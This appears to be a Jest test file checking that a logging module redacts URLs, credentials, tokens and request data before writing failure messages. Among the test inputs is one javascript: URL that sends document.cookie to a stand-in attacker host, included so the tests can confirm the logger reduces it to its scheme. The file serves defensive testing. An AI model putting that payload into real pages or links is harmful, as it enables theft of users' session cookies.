import { describeFailure, describeUrl, logFailure } from '../log';

describe('describeUrl', () => {
  it.each([
    ['https://proxy.example.com/webclient/?vm=1&perm=ab&uuid=cd', 'https://proxy.example.com/webclient/'],
    ['https://www.example.com?code=secret#frag', 'https://www.example.com/'],
    ['HTTPS://User@WWW.Example.com:443/a/../b?token=t', 'https://www.example.com/b'],
    ['https://host.example.com\\x?code=c', 'https://host.example.com/x'],
    ['https://user:password@dashboard.example.com/api/users', 'https://dashboard.example.com/api/users'],
    ['https://user:p@ss@host.example.com/x', 'https://host.example.com/x'],
    ['https://us@er:pass@host.example.com/x?y=1', 'https://host.example.com/x'],
    ['https://us%40er:p%40ss@host.example.com/x', 'https://host.example.com/x'],
    ['https://host.example.com/x?next=a@b', 'https://host.example.com/x'],
    ['https://host.example.com/who@where', 'https://host.example.com/who@where'],
    ['http://127.0.0.1:8787/share/abc#x', 'http://127.0.0.1:8787/share/abc'],
    ['/permissions?all=true&user=3', '/permissions'],
    // An address without a host is the page, script or message itself after its scheme.
    ['about:blank', 'about:'],
    // Neither an address nor a path: nothing of it is written.
    ['https://[bad', ''],
    ['data:text/plain;charset=utf-8,vpn password hunter2', 'data:'],
    ['javascript:fetch("https://evil.example/?k="+document.cookie)', 'javascript:'],
    ['blob:https://login.example.com/7d1c3b8e-4a2f', 'blob:'],
    ['mailto:help@nuvora.example?subject=Reset&body=my%20password%20is%20x', 'mailto:'],
    ['tel:+15550100', 'tel:'],
    ['otherapp://transfer?to=mallory&amount=900', 'otherapp://transfer'],
    ['intent://scan/#Intent;scheme=zxing;package=com.example;end', 'intent://scan/'],
  ])('%s is logged as %s', (url, described) => {
    expect(describeUrl(url)).toBe(described);
  });
});

describe('describeFailure', () => {
  it.each<[string, unknown, string]>([
    [
      'an HTTP failure',
      { message: 'Request failed with status code 401', response: { status: 401 } },
      'LOGIN: Request failed with status code 401 (HTTP 401)',
    ],
    [
      'a time-out',
      { message: 'timeout of 20000ms exceeded', code: 'ECONNABORTED' },
      'LOGIN: timeout of 20000ms exceeded',
    ],
    [
      'a URL inside a message',
      new Error('Invalid URL https://x.example.com/site?code=abc'),
      'LOGIN: Invalid URL https://x.example.com/site',
    ],
    ['a text', 'went wrong', 'LOGIN: went wrong'],
    [
      'a URL in capitals with its default port',
      new Error('Failed at HTTPS://Host.Example.com:443/a?code=x'),
      'LOGIN: Failed at https://host.example.com/a',
    ],
    ['nothing usable', 42, 'LOGIN: unknown failure'],
    ['undefined', undefined, 'LOGIN: unknown failure'],
    ['null', null, 'LOGIN: unknown failure'],
    [
      'a text with a URL',
      'no answer from https://x.example.com/o/token/?code=abc',
      'LOGIN: no answer from https://x.example.com/o/token/',
    ],
    ['a record without a message', { response: { status: 503 } }, 'LOGIN: unknown failure (HTTP 503)'],
  ])('describes %s by message and status only', (_, error, line) => {
    expect(describeFailure('LOGIN', error)).toBe(line);
  });

  // The platforms' refusals to open a link, as React Native words them (IntentModule.kt:119,130 on
  // Android, RCTLinkingManager.mm:159 on iOS, which percent-encodes what it had to).
  const mail = 'mailto:help@nuvora.example?body=vpn password hunter2';
  it.each([
    [
      `Could not open URL '${mail}': No Activity found to handle Intent`,
      "Could not open URL 'mailto:': No Activity found to handle Intent",
    ],
    [`Invalid URL: ${mail}`, 'Invalid URL: mailto:'],
    [`Unable to open URL: ${encodeURI(mail)}`, 'Unable to open URL: mailto:'],
  ])('leaves out the address a failure quotes: %s', (message, described) => {
    expect(describeFailure('Opening a link', new Error(message), mail)).toBe(`Opening a link: ${described}`);
  });

  it('cuts a quoted web address to its origin and path', () => {
    const page = 'https://help.example.com/reset?token=t-123';
    expect(describeFailure('Opening a page', new Error(`Unable to open URL: ${page}`), page)).toBe(
      'Opening a page: Unable to open URL: https://help.example.com/reset',
    );
  });

  it('leaves out the request, its headers and its body', () => {
    const failure = {
      message: 'Request failed with status code 400',
      response: { status: 400, data: { error: 'invalid_grant' } },
      config: {
        headers: { Authorization: 'Bearer tok-123', 'X-AUTH-KEY': 'key-456' },
        data: '{"code":"c-789"}',
      },
    };
    const line = describeFailure('LOGIN', failure);
    for (const secret of ['tok-123', 'key-456', 'c-789', 'invalid_grant']) expect(line).not.toContain(secret);
  });
});

describe('logFailure', () => {
  afterEach(() => jest.restoreAllMocks());

  it.each<[string, unknown, string]>([
    ['a plain text', 'went wrong', 'Sign-in failed: went wrong'],
    ['undefined', undefined, 'Sign-in failed: unknown failure'],
    ['null', null, 'Sign-in failed: unknown failure'],
  ])('logs one line for %s and never throws', (_case, error, line) => {
    const log = jest.spyOn(console, 'log').mockImplementation(() => undefined);
    expect(() => logFailure('Sign-in failed', error)).not.toThrow();
    expect(log.mock.calls).toEqual([[line]]);
  });
});
